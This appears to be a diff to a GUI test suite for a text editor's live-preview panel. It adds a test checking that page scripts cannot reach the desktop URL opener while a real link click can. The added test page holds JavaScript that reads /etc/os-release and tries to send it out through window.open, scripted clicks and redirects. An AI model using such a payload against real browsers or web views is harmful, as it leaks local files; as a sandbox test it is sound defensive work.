@@ -1,7 +1,8 @@
 """The live preview in a real X11 window: the panel opens at the right with the
 page of the active document (its style sheet found in the document's folder),
 and what is typed goes on into the document and shows in the panel after the
-pause. The panel is opened and closed with 表示(&V) > ライブプレビュー's key,
+pause. A page's scripts hand nothing to the desktop's opener (a stand-in
+xdg-open on PATH records every call); a real click on a link does. The panel is opened and closed with 表示(&V) > ライブプレビュー's key,
 Ctrl+Shift+P.
 Run: /usr/bin/python3 <xharness>/lib/runner.py tests/x11/live_preview_suite.py --app build/surimaru"""
 import os
@@ -67,4 +68,54 @@ def opens_beside_the_document_and_follows_typing(ctx):
     assert "AA_ShareOpenGLContexts" not in log, log
 
 
-CASES = [("opens_beside_the_document_and_follows_typing", opens_beside_the_document_and_follows_typing)]
+# Each time it is shown, the page reads a local file and tries every way out
+# to the desktop with it.
+ATTACK_PAGE = """<style>#link { position: fixed; inset: 0; background: %s }</style>
+<a id=link href="https://example.org/clicked">clicked</a>
+<script>
+window.addEventListener("load", () => {
+  let text = "nothing";
+  try {
+    const x = new XMLHttpRequest(); x.open("GET", "file:///etc/os-release", false); x.send(); text = x.responseText;
+  } catch (e) {}
+  const out = "https://example.org/?" + encodeURIComponent(text.split("\\n")[0]);
+  window.open(out);
+  const a = document.createElement("a"); a.href = out; document.body.append(a); a.click();
+  setTimeout(() => { location.href = out + "&location"; }, 10);
+});
+</script>
+""" % GREEN
+
+
+def scripts_hand_nothing_to_the_desktop_but_a_click_does(ctx):
+    bin_dir = ctx.path("bin")
+    os.makedirs(bin_dir, exist_ok=True)
+    opened = ctx.path("opened.txt")
+    opener = os.path.join(bin_dir, "xdg-open")
+    with open(opener, "w") as f:
+        f.write('#!/bin/sh\necho "$@" >> %s\n' % opened)
+    os.chmod(opener, 0o755)
+    with open(ctx.path("attack.html"), "w") as f:
+        f.write(ATTACK_PAGE)
+    env = dict(WEB_ENGINE_ENV, PATH=bin_dir + ":/usr/local/bin:/usr/bin:/bin")
+    app = ctx.start_app([os.path.abspath(ctx.opts.argv[0]), ctx.path("attack.html")], env=env)
+    app.key("ctrl+shift+p", sync=False)
+    panel_shows(ctx, app, GREEN, "the page in the panel")
+    app.sync()
+    # Typing re-renders the page; its script tries again each time.
+    app.key("ctrl+End")
+    for colour in (RED, GREEN, RED):
+        app.type_text("<style>#link { background: %s }</style>" % colour)
+        panel_shows(ctx, app, colour, "the page rendered again")
+    assert not os.path.exists(opened), open(opened).read()
+
+    x, y, width, height = app.main_window().geometry[:4]
+    app.click_at(x + width * 9 // 10, y + height // 2)
+    xh.wait_until(lambda: os.path.exists(opened), 20, what="the clicked link handed to xdg-open")
+    with open(opened) as f:
+        assert f.read() == "https://example.org/clicked\n"
+
+
+CASES = [("opens_beside_the_document_and_follows_typing", opens_beside_the_document_and_follows_typing),
+         ("scripts_hand_nothing_to_the_desktop_but_a_click_does",
+          scripts_hand_nothing_to_the_desktop_but_a_click_does)]
